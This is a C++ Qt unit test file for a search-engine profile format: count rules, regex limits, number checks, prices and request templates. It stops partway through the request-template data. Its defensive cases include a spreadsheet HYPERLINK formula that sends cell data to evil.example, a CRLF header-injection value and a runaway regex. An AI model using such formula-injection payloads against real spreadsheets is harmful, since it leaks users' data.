// Profile files of the second edition: request templates and their placeholders, chained count
// rules, counts that must be numbers, bounded regular expressions, the two-step mode's core, and
// the ready profiles of engines/ against answers in each service's documented shape.

#include "TestData.h"
#include "TestFiles.h"
#include "analysis/EngineProfile.h"
#include "util/UUtils.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QTest>

#include <array>
#include <random>

namespace {

TEngineProfile Parse(const QByteArray& Json)
{
    const TProfileLoad load = ParseEngineProfile(Json);
    if (!load) qWarning("%s", qPrintable(load.ErrorText));
    return load ? *load : TEngineProfile{};
}

// A profile with one total question and Count as its rule.
QByteArray ProfileWithCount(const QByteArray& Count)
{
    return R"({"name":"p","queries":[{"column":"total","url":"http://e.test/?q={keyword}"},)"
           R"({"column":"ads","url":"http://e.test/?ads={keyword}"}],"count":)" +
           Count + "}";
}

TCellAnswer Judge(const TEngineProfile& Profile, int Column, const QByteArray& Body)
{
    THttpResult answer;
    answer.Ok = true;
    answer->Status = 200;
    answer->Body = Body;
    return JudgeAnswer(Profile, *Profile.QueryFor(Column), answer);
}

QByteArray ReadFixture(const QString& Relative)
{
    QFile file(TestDataPath(Relative));
    if (!file.open(QIODevice::ReadOnly)) qFatal("missing fixture %s", qPrintable(Relative));
    return file.readAll();
}

QByteArray HeadersText(const THttpRequest& Request)
{
    QByteArrayList lines;
    for (const auto& [name, value] : Request.Headers) lines.append(name + ": " + value);
    return lines.join('\n');
}

} // namespace

class TestProfileFormat : public QObject {
    Q_OBJECT
private slots:
    void countRules_data();
    void countRules();
    void markersReadAsTheClassicExtraction();
    void runawayRegexFailsWithReason_data();
    void runawayRegexFailsWithReason();
    void countsOfProfilesAreNumbers_data();
    void countsOfProfilesAreNumbers();
    void oldProfileFilesLoadUnchanged();
    void newFieldErrorsGiveReasons_data();
    void newFieldErrorsGiveReasons();
    void firstFaultOfAFileIsNamed_data();
    void firstFaultOfAFileIsNamed();
    void pricesAreReadPerQuestion();
    void badPriceListsTheProfileUnusable();
    void requestTemplates_data();
    void requestTemplates();
    void twoStepCore();
    void readTimeoutOfTheQuestions_data();
    void readTimeoutOfTheQuestions();
    void requestIdentityKeepsItsBytes_data();
    void requestIdentityKeepsItsBytes();
    void shippedProfiles_data();
    void shippedProfiles();
    void shippedQueueProfileTwoSteps();
};

void TestProfileFormat::countRules_data()
{
    QTest::addColumn<QByteArray>("rule");
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QByteArray>("count"); // "-" for none

    const QByteArray xml = "<response><count>About 1,230 results</count></response>";
    QTest::newRow("json pointer") << QByteArray(R"({"json":"/a/1/n"})") << QByteArray(R"({"a":[{},{"n":7}]})")
                                  << QByteArray("7");
    QTest::newRow("array index that does not fit")
        << QByteArray(R"({"json":"/arr/99999999999999999999"})") << QByteArray(R"({"arr":[1,2,3]})") << QByteArray("-");
    QTest::newRow("array index with a leading zero")
        << QByteArray(R"({"json":"/arr/01"})") << QByteArray(R"({"arr":[1,2,3]})") << QByteArray("-");
    QTest::newRow("json then regex") << QByteArray(R"({"json":"/html","then":{"regex":"About ([\\d,]+) results"}})")
                                     << QByteArray(R"({"html":"<b>About 4,560 results</b>"})") << QByteArray("4,560");
    QTest::newRow("json, Base64, then markers")
        << QByteArray(R"({"json":"/xml","decode":"base64","then":{"markers":[["<count>About ","results"]]}})")
        << QByteArray(R"({"xml":")" + xml.toBase64() + R"("})") << QByteArray("1,230 ");
    QTest::newRow("json, not Base64") << QByteArray(R"~({"json":"/xml","decode":"base64","then":{"regex":"(\\d+)"}})~")
                                      << QByteArray(R"({"xml":"12 34 !"})") << QByteArray("-");
    QTest::newRow("json then a number, not a string")
        << QByteArray(R"~({"json":"/n","then":{"regex":"(\\d+)"}})~") << QByteArray(R"({"n":12})") << QByteArray("-");
    QTest::newRow("items of a type") << QByteArray(R"({"items":"/r/items","where":{"/type":"paid"}})")
                                     << QByteArray(R"({"r":{"items":[{"type":"paid"},{"type":"organic"},)"
                                                   R"({"type":"paid"},{"kind":"paid"},7]}})")
                                     << QByteArray("2");
    QTest::newRow("items, none of the type") << QByteArray(R"({"items":"/r","where":{"/type":"paid"}})")
                                             << QByteArray(R"({"r":[{"type":"organic"}]})") << QByteArray("0");
    QTest::newRow("items, no array") << QByteArray(R"({"items":"/r","where":{"/type":"paid"}})")
                                     << QByteArray(R"({"r":null})") << QByteArray("-");
    QTest::newRow("markers, chained, any case")
        << QByteArray(R"({"markers":[["<DIV id=stats>","about "],["about ","  results"]]})")
        << QByteArray("x<div ID=Stats>About 12  RESULTS</div>") << QByteArray("12");
    QTest::newRow("regex, legit, over a 4 MB page")
        << QByteArray(R"({"regex":"id=\"result-stats\">About ([\\d,]+) results"})")
        << QByteArray(2 * 1024 * 1024, 'a') + "<div id=\"result-stats\">About 98,700 results</div>" +
               QByteArray(2 * 1024 * 1024, 'A')
        << QByteArray("98,700");
}

void TestProfileFormat::countRules()
{
    QFETCH(QByteArray, rule);
    QFETCH(QByteArray, body);
    QFETCH(QByteArray, count);
    const TResult<TCountRule> parsed = ParseCountRule(QJsonDocument::fromJson(rule).object(), "count");
    QVERIFY2(parsed, qPrintable(parsed.ErrorText));
    const TCountReading reading = ReadCountOf(*parsed, body);
    QVERIFY(reading);
    QCOMPARE(reading->Count.value_or("-"), count);
}

void TestProfileFormat::markersReadAsTheClassicExtraction()
{
    // The markers reading searches in linear time; it must find what ExtractBetween, pair after pair
    // over one buffer, finds. Small alphabets make the edge cases (overlaps, markers at the ends,
    // a pair that is missing) frequent.
    std::mt19937 random(17);
    const auto text = [&random](int Length, const char* Alphabet) {
        QByteArray bytes;
        const int size = int(strlen(Alphabet));
        for (int i = 0; i < Length; ++i) bytes += Alphabet[random() % size];
        return bytes;
    };
    for (int round = 0; round < 20000; ++round) {
        const QByteArray body = text(int(random() % 40), "abAB<>");
        TCountRule rule;
        rule.Kind = TCountRule::TKind::Markers;
        const int pairs = 1 + int(random() % 3);
        for (int i = 0; i < pairs; ++i)
            rule.Markers.emplace_back(text(1 + int(random() % 3), "abAB<"), text(1 + int(random() % 3), "ab>B"));
        QByteArray buffer = body;
        QByteArray expected;
        for (const auto& [start, end] : rule.Markers) expected = ExtractBetween(start, end, 0, buffer);
        const std::optional<QByteArray> count = ReadCountOf(rule, body)->Count;
        QVERIFY2(count.value_or(QByteArray()) == expected,
                 qPrintable(QString("body %1, round %2").arg(QString::fromLatin1(body)).arg(round)));
    }
}

void TestProfileFormat::runawayRegexFailsWithReason_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::newRow("300,000 digits") << QByteArray(300000, '7') + " !";
    QTest::newRow("30 KB") << QByteArray(30000, '7') + " !";
}

void TestProfileFormat::runawayRegexFailsWithReason()
{
    // Without a bound this pattern backtracks for minutes over such a page; PCRE2's own match
    // limit would make it a silent "no count".
    QFETCH(QByteArray, body);
    const TEngineProfile profile = Parse(ProfileWithCount(R"({"regex":"(\\d+)\\1*\\1*\\1*!"})"));
    const TCellAnswer verdict = Judge(profile, 0, body);
    QCOMPARE(OutcomeWord(verdict.Result.Outcome), OutcomeWord(TCellOutcome::Failed));
    QVERIFY2(verdict.Result.Reason.contains("too much work"), qPrintable(verdict.Result.Reason));
    QVERIFY(!verdict.Text);
}

void TestProfileFormat::countsOfProfilesAreNumbers_data()
{
    QTest::addColumn<QByteArray>("count"); // the JSON value at /n
    QTest::addColumn<QByteArray>("text");  // the total cell's text, "-" for no count
    QTest::addColumn<QByteArray>("adsText");
    QTest::addColumn<QString>("reason");
    QTest::newRow("digits") << QByteArray("1230") << QByteArray("1230") << QByteArray("1230") << QString();
    QTest::newRow("thousands separators")
        << QByteArray("\" 1,234,567 \"") << QByteArray("1,234,567") << QByteArray("1234567") << QString();
    QTest::newRow("dots as separators") << QByteArray("\"1.234\"") << QByteArray("1.234") << QByteArray("1234")
                                        << QString();
    QTest::newRow("largest") << QByteArray("9007199254740992") << QByteArray("9007199254740992")
                             << QByteArray("9007199254740992") << QString();
    const auto no = [](const char* Name, const QByteArray& Json, const QString& Reason) {
        QTest::newRow(Name) << Json << QByteArray("-") << QByteArray("0") << Reason;
    };
    no("line break", "\"12\\n34\"", "not a number: 12?34");
    no("NUL", "\"12\\u000034\"", "not a number: 12?34");
    no("formula", R"~("=HYPERLINK(\"http://evil.example/?\"&A2,\"click\")")~",
       "not a number: =HYPERLINK(\"http://evil");
    no("huge JSON number", "1e308", "not a number: 1e+308");
    no("negative fraction", "-0.4", "not a number: -0.4");
    no("fraction", "2.5", "not a number: 2.5");
    no("fraction as text", "\"2.5\"", "not a number: 2.5");
    no("30 digits", "123456789012345678901234567890", "not a number: 1.2345678901234568e+29");
    no("30 digits as text", "\"123456789012345678901234567890\"", "not a number: 123456789012345678901234");
    no("negative", "-5", "not a number: -5");
    no("bad grouping", "\"12,34\"", "not a number: 12,34");
    no("mixed separators", "\"1,234.567\"", "not a number: 1,234.567");
}

void TestProfileFormat::countsOfProfilesAreNumbers()
{
    QFETCH(QByteArray, count);
    QFETCH(QByteArray, text);
    QFETCH(QByteArray, adsText);
    QFETCH(QString, reason);
    const TEngineProfile profile = Parse(ProfileWithCount(R"({"json":"/n"})"));
    const QByteArray body = "{\"n\":" + count + "}";
    for (const auto& [column, expected] : {std::pair{0, text}, std::pair{5, adsText}}) {
        const TCellAnswer verdict = Judge(profile, column, body);
        const bool counted = text != "-";
        QCOMPARE(OutcomeWord(verdict.Result.Outcome),
                 OutcomeWord(counted ? TCellOutcome::Counted : TCellOutcome::NoCount));
        QCOMPARE(verdict.Text.value_or("?"), counted ? expected : QByteArray(column == 5 ? "0" : ""));
        if (!counted) QVERIFY2(verdict.Result.Reason.contains(reason), qPrintable(verdict.Result.Reason));
    }
}

void TestProfileFormat::oldProfileFilesLoadUnchanged()
{
    // The built-in profile keeps the text its markers find, whatever it is.
    const TEngineProfile classic = ClassicEngineProfile("e.test");
    const TCellAnswer verdict = Judge(classic, 0, "<font size=-1>Results 1 - 10 of about <b>=1+1</b>");
    QCOMPARE(verdict.Text.value_or("?"), QByteArray("=1+1"));

    // The example and a first-edition file with every field read as before.
    const TProfileLoad example = ReadEngineProfileFile(TestDataPath("../../examples/engines/json-count-api.json"));
    QVERIFY2(example, qPrintable(example.ErrorText));
    const TEngineProfile old =
        Parse(R"({"name":"old","title":"Old","keywordEncoding":"classic","queries":[{"column":"intitle",)"
              R"("url":"https://e.test/s?q=intitle%3A{keyword}&k={key}","count":{"regex":"(\\d+) hits"}}],)"
              R"("count":{"markers":[["a","b"]]},"blocked":{"status":[429],"text":["slow down"]},"onBlocked":"retry",)"
              R"("parallel":4,"needsKey":true})");
    QCOMPARE(old.Queries.size(), size_t(1));
    const TBuiltRequest built = BuildProfileRequest(old, old.Queries[0], "red shoes", "k/1");
    QVERIFY2(built, qPrintable(built.ErrorText));
    QCOMPARE(built->Method, QByteArray("GET"));
    QCOMPARE(built->Url, QByteArray("https://e.test/s?q=intitle%3Ared+shoes&k=k%2F1"));
    QCOMPARE(built->ShownUrl, QStringLiteral("https://e.test/s?q=intitle%3Ared+shoes&k=***"));
    QVERIFY(built->Headers.isEmpty() && built->Body.isEmpty());
    QVERIFY(built->CarriesSecret);
    QCOMPARE(BuildQueryAddress(old, old.Queries[0], "red shoes", "k/1").Url, built->Url);
    // A keyword holding "{key}" stays text.
    QCOMPARE(BuildProfileRequest(old, old.Queries[0], "{key}", "K")->Url,
             QByteArray("https://e.test/s?q=intitle%3A%7Bkey%7D&k=K"));
}

void TestProfileFormat::newFieldErrorsGiveReasons_data()
{
    QTest::addColumn<QByteArray>("fields"); // added to a profile with one total question
    QTest::addColumn<QByteArray>("query");  // the question's own fields
    QTest::addColumn<QString>("reason");
    const QByteArray none;
    QTest::newRow("method") << QByteArray(R"("method":"PUT")") << none << "\"method\" must be \"GET\" or \"POST\"";
    QTest::newRow("body without POST") << none << QByteArray(R"("body":{"q":"{keyword}"})") << "needs \"method\"";
    QTest::newRow("body and form") << QByteArray(R"("method":"POST")")
                                   << QByteArray(R"("body":{"q":"1"},"form":{"q":"2"})") << "not both";
    QTest::newRow("body a text") << QByteArray(R"("method":"POST","body":"q")") << none << "object or array";
    QTest::newRow("form a list") << QByteArray(R"("method":"POST","form":["q"])") << none << "\"form\" must be";
    QTest::newRow("header name") << QByteArray(R"("headers":{"Bad Name":"x"})") << none << "cannot be a header";
    QTest::newRow("reserved header") << none << QByteArray(R"("headers":{"Host":"x"})") << "cannot be a header";
    QTest::newRow("header on two lines") << QByteArray(R"("headers":{"X-A":"a\r\nB: c"})") << none << "one line";
    QTest::newRow("unknown placeholder") << none << QByteArray(R"("headers":{"X-A":"{key:pin}"})")
                                         << "unknown placeholder \"{key:pin}\"";
    QTest::newRow("unknown keyword form") << QByteArray(R"("method":"POST","body":[{"k":"{keyword:html}"}])") << none
                                          << "unknown placeholder \"{keyword:html}\"";
    QTest::newRow("task outside twoStep") << none << QByteArray(R"("headers":{"X-A":"{task}"})") << "{task} belongs";
    QTest::newRow("price") << QByteArray(R"("price":-1)") << none << "\"price\" must be";
    QTest::newRow("price a text") << QByteArray(R"("price":"2 EUR")") << none << "\"price\" must be";
    // Numbers JSON cannot hold (NaN, Infinity) and numbers beyond a double (1e999) fail as JSON;
    // the rest are refused by name, for the profile and for one question's factor alike.
    const std::array<std::pair<const char*, const char*>, 8> badNumbers = {{{"negative", "-0.5"},
                                                                            {"a text", "\"5\""},
                                                                            {"an object", "{\"usd\":5}"},
                                                                            {"a list", "[5]"},
                                                                            {"1e308", "1e308"},
                                                                            {"above the largest", "1000001"},
                                                                            {"true", "true"},
                                                                            {"null", "null"}}};
    for (const auto& [what, value] : badNumbers) {
        QTest::addRow("price %s", what) << QByteArray("\"price\":") + value << none
                                        << "\"price\" must be what 1,000 requests cost, a number from 0 to 1,000,000";
        QTest::addRow("priceFactor %s", what) << QByteArray(R"("price":2)") << QByteArray("\"priceFactor\":") + value
                                              << "Query 1: \"priceFactor\" must be a number from 0 to 1,000";
    }
    for (const char* value : {"NaN", "Infinity", "-Infinity", "1e999", "nan"}) {
        QTest::addRow("price %s", value) << QByteArray("\"price\":") + value << none << "Not valid JSON";
        QTest::addRow("priceFactor %s", value) << none << QByteArray("\"priceFactor\":") + value << "Not valid JSON";
    }
    QTest::newRow("currency in lower case") << QByteArray(R"("price":2,"currency":"usd")") << none
                                            << "\"currency\" must be a currency code of three capital letters";
    QTest::newRow("currency a number") << QByteArray(R"("price":2,"currency":840)") << none << "\"currency\" must be";
    QTest::newRow("currency without a price") << QByteArray(R"("currency":"USD")") << none << "belong to a \"price\"";
    for (const char* day : {"\"2026-9-19\"", "\"2026-02-30\"", "\"19.09.2026\"", "\"2026-09-19T10:00\"", "20260919"})
        QTest::addRow("priceAsOf %s", day) << QByteArray("\"price\":2,\"priceAsOf\":") + day << none
                                           << "\"priceAsOf\" must be a day written YYYY-MM-DD";
    QTest::newRow("chain: then not a rule")
        << QByteArray(R"("count":{"json":"/a","then":{}})") << none << "then must be an object with exactly one of";
    QTest::newRow("chain: decode without then")
        << QByteArray(R"("count":{"json":"/a","decode":"base64"})") << none << "\"decode\" needs \"then\"";
    QTest::newRow("chain: decode hex") << QByteArray(R"~("count":{"json":"/a","decode":"hex","then":{"regex":"(1)"}})~")
                                       << none << "\"decode\" must be \"base64\"";
    QTest::newRow("items without where") << QByteArray(R"("count":{"items":"/a"})") << none << "\"where\" must be";
    QTest::newRow("regex with a field too") << QByteArray(R"~("count":{"regex":"(1)","then":{"regex":"(1)"}})~") << none
                                            << "unknown field \"then\" in the count rule";
    QTest::newRow("twoStep field") << QByteArray(R"("twoStep":{"taskId":"/id","wait":1})") << none
                                   << "\"twoStep\": unknown field \"wait\"";
    const QByteArray twoStep = R"("twoStep":{"taskId":"/id","result":"https://e.test/r/{task}",)"
                               R"("pending":{"json":"/s","values":[1]},"interval":1,"timeLimit":)";
    QTest::newRow("twoStep time limit below the interval") << twoStep + "0.5}" << none << "\"timeLimit\" must be";
    for (const char* timeout : {"0", "-1", "1.5", "86401", "\"60\"", "null", "true"})
        QTest::addRow("timeout %s", timeout) << QByteArray("\"timeout\":") + timeout << none
                                             << "\"timeout\" must be a whole number of seconds from 1 to 86400";
    QTest::newRow("twoStep result without task")
        << QByteArray(R"("twoStep":{"taskId":"/id","result":"https://e.test/r","pending":{"json":"/s","values":[1]},)"
                      R"("interval":1,"timeLimit":5})")
        << none << "holding {task}";
}

void TestProfileFormat::newFieldErrorsGiveReasons()
{
    QFETCH(QByteArray, fields);
    QFETCH(QByteArray, query);
    QFETCH(QString, reason);
    QByteArray json = R"({"name":"p","queries":[{"column":"total","url":"http://e.test/?q={keyword}")" +
                      (query.isEmpty() ? "" : "," + query) + "}]";
    if (!fields.contains("\"count\"")) json += R"(,"count":{"json":"/n"})";
    if (!fields.isEmpty()) json += "," + fields;
    json += "}";
    const TProfileLoad load = ParseEngineProfile(json);
    QVERIFY(!load);
    QVERIFY2(load.ErrorText.contains(reason), qPrintable(load.ErrorText));
}

// A file with two faults is refused for the one read first, in the words of the field that holds
// it: the reader goes field by field and stops at the first fault.
void TestProfileFormat::firstFaultOfAFileIsNamed_data()
{
    QTest::addColumn<QByteArray>("fields"); // over a usable profile: {"name":"p","queries":[one total question],
                                            // "count":{"json":"/n"}}
    QTest::addColumn<QString>("reason");    // the whole text
    const QByteArray url = R"("url":"http://e.test/?q={keyword}")";
    const auto queries = [](const QByteArray& Queries) { return R"("queries":[)" + Queries + "]"; };
    const QByteArray twoStep = R"("twoStep":{"taskId":"/id","result":"https://e.test/r/{task}",)";
    QTest::newRow("name, then queries") << QByteArray(R"("name":".p","queries":[])")
                                        << "\"name\" must be 1 to 64 letters, digits, \".\", \"_\" or \"-\", and not "
                                           "start with \".\".";
    QTest::newRow("queries, then encoding")
        << QByteArray(R"("queries":[],"keywordEncoding":"x")") << "\"queries\" must be a non-empty array.";
    QTest::newRow("a column twice, then an address")
        << queries(R"({"column":"total",)" + url + R"(},{"column":"total","url":"ftp://e.test/"})")
        << "Query 2: the column \"total\" is asked twice.";
    QTest::newRow("address, then the query's count")
        << queries(R"({"column":"total","url":"ftp://e.test/{keyword}","count":{}})")
        << "Query 1: the address is not an http or https address.";
    QTest::newRow("placeholder in the host, then the query's count")
        << queries(R"({"column":"total","url":"http://e{keyword}.test/","count":{}})")
        << "Query 1: the address has {keyword} before its path (in the scheme, sign-in, host or port), where it "
           "could send the question to another host.";
    QTest::newRow("query's count, then its factor")
        << queries(R"({"column":"total",)" + url + R"(,"count":{"json":"x"},"priceFactor":-1})")
        << "Query 1 count: \"json\" must be a JSON pointer such as \"/search_information/total_results\".";
    QTest::newRow("factor, then an unknown field")
        << queries(R"({"column":"total",)" + url + R"(,"priceFactor":-1,"wait":1})")
        << "Query 1: \"priceFactor\" must be a number from 0 to 1,000.";
    QTest::newRow("unknown field, then a header")
        << queries(R"({"column":"total",)" + url + R"(,"wait":1,"headers":{"Host":"x"}})")
        << "Query 1: unknown field \"wait\".";
    QTest::newRow("header placeholder, then the missing keyword")
        << queries(R"({"column":"total","url":"http://e.test/","headers":{"X-A":"{key:pin}"}})")
        << "Query 1: the header \"X-A\": unknown placeholder \"{key:pin}\".";
    QTest::newRow("body placeholder, then the method")
        << queries(R"({"column":"total",)" + url + R"(,"form":{"a":"{task}"}})")
        << "Query 1: the body: {task} belongs only to \"twoStep\" \"result\".";
    QTest::newRow("method, then the keyword")
        << queries(R"({"column":"total","url":"http://e.test/","form":{"a":"1"}})")
        << "Query 1: a \"body\" or \"form\" needs \"method\": \"POST\".";
    QTest::newRow("encoding, then the missing count") << QByteArray(R"("keywordEncoding":"x","count":null)")
                                                      << "\"keywordEncoding\" must be \"classic\" or \"form\".";
    QTest::newRow("count, then onBlocked") << QByteArray(R"("count":{},"onBlocked":"x")")
                                           << "\"count\" must be an object with exactly one of \"markers\", \"json\", "
                                              "\"regex\" or \"items\".";
    QTest::newRow("blocked, then keyRefused") << QByteArray(R"("blocked":{"status":[200]},"keyRefused":[])")
                                              << "\"blocked\": the status 200 means success and cannot mark a refusal.";
    QTest::newRow("keyRefused status, then onBlocked")
        << QByteArray(R"("keyRefused":{"status":[204]},"onBlocked":"x")")
        << "\"keyRefused\": the status 204 means success and cannot mark a refusal.";
    QTest::newRow("keyRefused text") << QByteArray(R"("keyRefused":{"text":[""]})")
                                     << "\"keyRefused\": every text must be a non-empty text.";
    QTest::newRow("keyRefused field") << QByteArray(R"("keyRefused":{"body":[]})")
                                      << "\"keyRefused\": unknown field \"body\".";
    QTest::newRow("onBlocked, then parallel") << QByteArray(R"("onBlocked":"x","parallel":0)")
                                              << "\"onBlocked\" must be \"continue\", \"retry\" or \"stop\".";
    QTest::newRow("parallel, then timeout")
        << QByteArray(R"("parallel":2.5,"timeout":0)") << "\"parallel\" must be a whole number from 1 to 16.";
    QTest::newRow("timeout, then needsKey") << QByteArray(R"("timeout":0,"needsKey":1)")
                                            << "\"timeout\" must be a whole number of seconds from 1 to 86400.";
    QTest::newRow("needsKey, then price")
        << QByteArray(R"("needsKey":1,"price":-1)") << "\"needsKey\" must be true or false.";
    QTest::newRow("price, then twoStep") << QByteArray(R"("price":-1,"twoStep":1)")
                                         << "\"price\" must be what 1,000 requests cost, a number from 0 to 1,000,000.";
    QTest::newRow("twoStep, then country")
        << QByteArray(R"("twoStep":1,"country":1)") << "\"twoStep\" must be an object.";
    QTest::newRow("twoStep taskId, then interval")
        << QByteArray(R"("twoStep":{"taskId":"id","interval":0})")
        << "\"twoStep\": \"taskId\" must be the JSON pointer to the task id in the answer.";
    QTest::newRow("twoStep pending, then interval")
        << twoStep + R"("pending":{"json":"/s"},"interval":0})"
        << "\"twoStep\": \"pending\" must be {\"json\": a JSON pointer, \"values\": [the values found there]}.";
    QTest::newRow("twoStep ready, then interval")
        << twoStep + R"("pending":{"json":"/s","values":[1]},"ready":{"json":"/s","values":[]},"interval":0})"
        << "\"twoStep\": \"ready\" must be {\"json\": a JSON pointer, \"values\": [the values found there]}.";
    QTest::newRow("twoStep interval") << twoStep + R"("pending":{"json":"/s","values":[1]},"interval":0})"
                                      << "\"twoStep\": \"interval\" must be the seconds between asks, 0.01 to 3600.";
    QTest::newRow("country without a default, then results")
        << queries(R"({"column":"total","url":"http://e.test/?gl={country}&q={keyword}"})") + R"(,"results":1)"
        << "{country} needs \"country\": {\"default\": ...}, or write {country:param(NAME)} to send nothing while "
           "no country is chosen.";
}

void TestProfileFormat::firstFaultOfAFileIsNamed()
{
    QFETCH(QByteArray, fields);
    QFETCH(QString, reason);
    QJsonObject profile{
        {"name", "p"},
        {"queries", QJsonArray{QJsonObject{{"column", "total"}, {"url", "http://e.test/?q={keyword}"}}}},
        {"count", QJsonObject{{"json", "/n"}}}};
    const QJsonObject faults = QJsonDocument::fromJson("{" + fields + "}").object();
    QVERIFY2(!faults.isEmpty(), fields.constData());
    for (auto it = faults.begin(); it != faults.end(); ++it)
        if (it.value().isNull())
            profile.remove(it.key());
        else
            profile.insert(it.key(), it.value());
    const TProfileLoad load = ParseEngineProfile(QJsonDocument(profile).toJson());
    QVERIFY(!load);
    QCOMPARE(load.ErrorText, reason);
}

// The price of a profile, refined per question; a file of the first edition keeps its price with
// every factor 1. The shipped DataForSEO profiles cost 12 base units a keyword: the operator
// questions at five times the base price.
void TestProfileFormat::pricesAreReadPerQuestion()
{
    const TEngineProfile priced =
        Parse(R"({"name":"p","count":{"json":"/n"},"price":2.5,"currency":"EUR","priceAsOf":"2026-09-19",)"
              R"("queries":[{"column":"total","url":"http://e.test/?q={keyword}"},)"
              R"({"column":"intitle","url":"http://e.test/?q=intitle%3A{keyword}","priceFactor":5},)"
              R"({"column":"ads","url":"http://e.test/?a={keyword}","priceFactor":0}]})");
    QCOMPARE(priced.PricePer1000.value_or(-1), 2.5);
    QCOMPARE(priced.Currency, QStringLiteral("EUR"));
    QCOMPARE(priced.PriceAsOf, QStringLiteral("2026-09-19"));
    QCOMPARE(priced.CostOfRequest(priced.Queries[0]).value_or(-1), 0.0025);
    QCOMPARE(priced.CostOfRequest(priced.Queries[1]).value_or(-1), 0.0125);
    QCOMPARE(priced.CostOfRequest(priced.Queries[2]).value_or(-1), 0.0);

    const TEngineProfile firstEdition = Parse(
        R"({"name":"p","count":{"json":"/n"},"price":4,"queries":[{"column":"total","url":"http://e.test/?q={keyword}"}]})");
    QCOMPARE(firstEdition.Queries[0].PriceFactor, 1.0);
    QVERIFY(firstEdition.Currency.isEmpty() && firstEdition.PriceAsOf.isEmpty());
    QCOMPARE(firstEdition.CostOfRequest(firstEdition.Queries[0]).value_or(-1), 0.004);
    const TEngineProfile unpriced = Parse(
        R"({"name":"p","count":{"json":"/n"},"queries":[{"column":"total","url":"http://e.test/?q={keyword}","priceFactor":5}]})");
    QVERIFY(!unpriced.CostOfRequest(unpriced.Queries[0]));

    for (const auto& [name, price] : {std::pair{"dataforseo-google-live", 2.0}, {"dataforseo-google-queue", 0.6}}) {
        const TProfileLoad shipped =
            ReadEngineProfileFile(TestDataPath(QStringLiteral("../../engines/%1.json").arg(name)));
        QVERIFY2(shipped, qPrintable(shipped.ErrorText));
        QCOMPARE(shipped->PricePer1000.value_or(-1), price);
        QCOMPARE(shipped->Currency, QStringLiteral("USD"));
        QVERIFY(!shipped->PriceAsOf.isEmpty());
        double units = 0;
        for (const TEngineQuery& query : shipped->Queries) {
            const bool operatorQuestion = query.Column == ResultColumnIndex(QStringLiteral("intitle")) ||
                                          query.Column == ResultColumnIndex(QStringLiteral("allintitle"));
            QCOMPARE(query.PriceFactor, operatorQuestion ? 5.0 : 1.0);
            units += query.PriceFactor;
        }
        QCOMPARE(units, 12.0);
    }
}

// A file with a price that cannot be meant is listed, unusable, with the reason.
void TestProfileFormat::badPriceListsTheProfileUnusable()
{
    QTemporaryDir folder;
    const QByteArray question = "{\"column\":\"total\",\"url\":\"http://e.test/?q={keyword}\"";
    const QByteArray huge =
        "{\"name\":\"huge\",\"count\":{\"json\":\"/n\"},\"price\":1e308,\"queries\":[" + question + "}]}";
    const QByteArray factor = "{\"name\":\"factor\",\"count\":{\"json\":\"/n\"},\"price\":1,\"queries\":[" + question +
                              ",\"priceFactor\":\"5\"}]}";
    QVERIFY(WriteBytes(folder.filePath("huge.json"), huge));
    QVERIFY(WriteBytes(folder.filePath("factor.json"), factor));
    const std::vector<TEngineProfileInfo> listed = ListEngineProfiles({folder.path()});
    QCOMPARE(listed.size(), size_t(3)); // google-classic first
    QCOMPARE(listed[1].Name, QStringLiteral("factor"));
    QVERIFY(!listed[1].Usable);
    QVERIFY2(listed[1].Reason.contains("\"priceFactor\" must be a number"), qPrintable(listed[1].Reason));
    QCOMPARE(listed[2].Name, QStringLiteral("huge"));
    QVERIFY(!listed[2].Usable);
    QVERIFY2(listed[2].Reason.contains("\"price\" must be"), qPrintable(listed[2].Reason));
}

void TestProfileFormat::requestTemplates_data()
{
    QTest::addColumn<QByteArray>("profile"); // fields beside the one total question, which is {query}
    QTest::addColumn<QByteArray>("query");
    QTest::addColumn<QByteArray>("keyword");
    QTest::addColumn<QByteArray>("key");
    QTest::addColumn<QByteArray>("method");
    QTest::addColumn<QByteArray>("url");
    QTest::addColumn<QByteArray>("headers");
    QTest::addColumn<QByteArray>("contentType");
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QString>("error");
    QTest::newRow("GET, key in a header")
        << QByteArray(R"("headers":{"X-API-Key":"{key}","Accept":"application/json"})")
        << QByteArray(R"("url":"https://e.test/s?q={keyword}")") << QByteArray("red shoes") << QByteArray("k+1")
        << QByteArray("GET") << QByteArray("https://e.test/s?q=red+shoes")
        << QByteArray("Accept: application/json\nX-API-Key: k+1") << QByteArray() << QByteArray() << QString();
    QTest::newRow("POST JSON, keyword escaped as JSON, Basic sign-in")
        << QByteArray(R"("method":"POST","headers":{"Authorization":"Basic {key:basic}"})")
        << QByteArray(
               R"("url":"https://e.test/post","body":[{"keyword":"{keyword}","n":2840,"deep":{"l":["{key:login}"]}}])")
        << QByteArray("say \"hi\" \\ caf\xC3\xA9 100%+") << QByteArray("me@e.test:pa:ss") << QByteArray("POST")
        << QByteArray("https://e.test/post") << QByteArray("Authorization: Basic bWVAZS50ZXN0OnBhOnNz")
        << QByteArray("application/json")
        << QByteArray(R"([{"deep":{"l":["me@e.test"]},"keyword":"say \"hi\" \\ café 100%+","n":2840}])") << QString();
    QTest::newRow("keyword percent-encoded in a JSON string")
        << QByteArray(R"("method":"POST","keywordEncoding":"form")")
        << QByteArray(R"("url":"https://e.test/req","headers":{"Authorization":"Bearer {key}"},)"
                      R"("body":{"url":"https://www.google.com/search?q={keyword:url}&brd_json=1"})")
        << QByteArray("caf\xE9 & co") << QByteArray("tok") << QByteArray("POST") << QByteArray("https://e.test/req")
        << QByteArray("Authorization: Bearer tok") << QByteArray("application/json")
        << QByteArray(R"({"url":"https://www.google.com/search?q=caf%C3%A9+%26+co&brd_json=1"})") << QString();
    QTest::newRow("an operator before every word")
        << QByteArray() << QByteArray(R"("url":"https://e.test/s?q={keyword:each(intitle:)}&k={key}")")
        << QByteArray(" red  shoes ") << QByteArray("K") << QByteArray("GET")
        << QByteArray("https://e.test/s?q=intitle%3Ared+intitle%3Ashoes&k=K") << QByteArray() << QByteArray()
        << QByteArray() << QString();
    QTest::newRow("form body") << QByteArray(R"("method":"POST")")
                               << QByteArray(R"("url":"https://e.test/f","form":{"q":"{keyword}","api key":"{key}"})")
                               << QByteArray("a&b=c") << QByteArray("k&1") << QByteArray("POST")
                               << QByteArray("https://e.test/f") << QByteArray()
                               << QByteArray("application/x-www-form-urlencoded")
                               << QByteArray("api%20key=k%261&q=a%26b%3Dc") << QString();
